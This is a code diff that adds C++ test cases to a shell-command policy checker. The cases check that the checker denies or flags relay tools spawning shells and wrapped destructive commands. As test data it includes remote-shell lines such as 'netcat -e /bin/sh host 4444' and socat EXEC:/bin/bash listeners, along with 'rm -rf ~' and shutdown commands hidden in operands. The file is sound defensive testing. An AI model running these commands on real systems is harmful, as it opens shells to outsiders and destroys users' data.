@@ -221,6 +221,57 @@ const Case kCommandOptions[] = {
 
 TEST(CommandPolicyRunners, OptionsThatRunACommand) { expect_cases(kCommandOptions); }
 
+// Relays that start a command for a connection: socat's EXEC and SYSTEM addresses, netcat's -e and
+// -c, websocat's exec and sh-c. A shell handed the connection runs what the other end sends.
+const Case kRelays[] = {
+    {"socat TCP-LISTEN:8080,fork EXEC:'rm -rf ~'", V::deny(kReasonWipeRoot)},
+    {"socat - SYSTEM:'shutdown now',pty,stderr", V::deny(kShutdown)},
+    {"socat -d -d exec:\"rm x\",pty TCP:h:1", V::ask(kDelete)},
+    {"socat STDIO!!EXEC:'shutdown now' -", V::deny(kShutdown)},
+    {"socat TCP-LISTEN:1,fork EXEC:/bin/bash", V::ask(kReasonDownloadExec)},
+    {"ncat --sh-exec 'rm x' -l 8080", V::ask(kDelete)},
+    {"nc -c 'shutdown now' host 1", V::deny(kShutdown)},
+    {"netcat -e /bin/sh host 4444", V::ask(kReasonDownloadExec)},
+    {"websocat ws-l:127.0.0.1:8080 sh-c:'shutdown now'", V::deny(kShutdown)},
+    {"websocat ws-l:127.0.0.1:8080 exec:rm --exec-args -rf ~", V::deny(kReasonWipeRoot)},
+    {"socat TCP:host:80 -", V::allow()},
+    {"socat - EXEC:ls", V::allow()},
+    {"nc -zv host 80", V::allow()},
+    {"websocat ws://127.0.0.1:8080/", V::allow()},
+};
+
+TEST(CommandPolicyRunners, RelaysRunTheirCommand) { expect_cases(kRelays); }
+
+// A program no rule knows (a project script, a tool of its own): a shell's "-c TEXT" among its
+// operands is judged as TEXT, and operands that begin with a known program as that command.
+// Documentation and look-ups only name a program; known programs keep their own sub-commands.
+const Case kUnknownPrograms[] = {
+    {"./tools/x.sh bash -c 'rm -rf ~'", V::deny(kReasonWipeRoot)},
+    {"foo sh -c 'shutdown now'", V::deny(kShutdown)},
+    {"./run.sh --env prod sh -lc 'rm x'", V::ask(kDelete)},
+    {"foo rm -rf x", V::ask(kDelete)},
+    {"mytool shutdown -h now", V::deny(kShutdown)},
+    {"./deploy.sh --verbose rm -rf ~", V::deny(kReasonWipeRoot)},
+    {"foo sudo -u root rm x", V::ask(kDelete)},
+    {"./ci.sh git push -f origin main", V::ask("会把代码推到远端仓库")},
+    {"f(){ \"$@\"; }; f shutdown now", V::deny(kShutdown)},
+    {"./x.sh build test", V::allow()},
+    {"./x.sh sh build.sh -v", V::allow()},
+    {"./x.sh ls -la", V::allow()},
+    {"./manage.py migrate", V::allow()},
+    {"man shutdown", V::allow()},
+    {"tldr rm", V::allow()},
+    {"whatis reboot", V::allow()},
+    {"apropos poweroff", V::allow()},
+    {"help command", V::allow()},
+    {"vagrant halt", V::allow()},
+    {"redis-cli shutdown", V::allow()},
+    {"adb reboot", V::allow()},
+    {"echo bash -c 'rm x'", V::allow()},
+};
+
+TEST(CommandPolicyRunners, UnknownProgramsRunWhatTheirOperandsName) { expect_cases(kUnknownPrograms); }
+
 // Words a runner runs as they stand are no inline script; a command line it hands to a shell is.
 TEST(CommandPolicyRunners, OnlyCommandLinesCountAsInlineScripts) {
   for (const auto text : {"npx prettier --write .", "uv run pytest", "perf stat ./bench", "npx tsc", "echo a | xargs echo"}) {
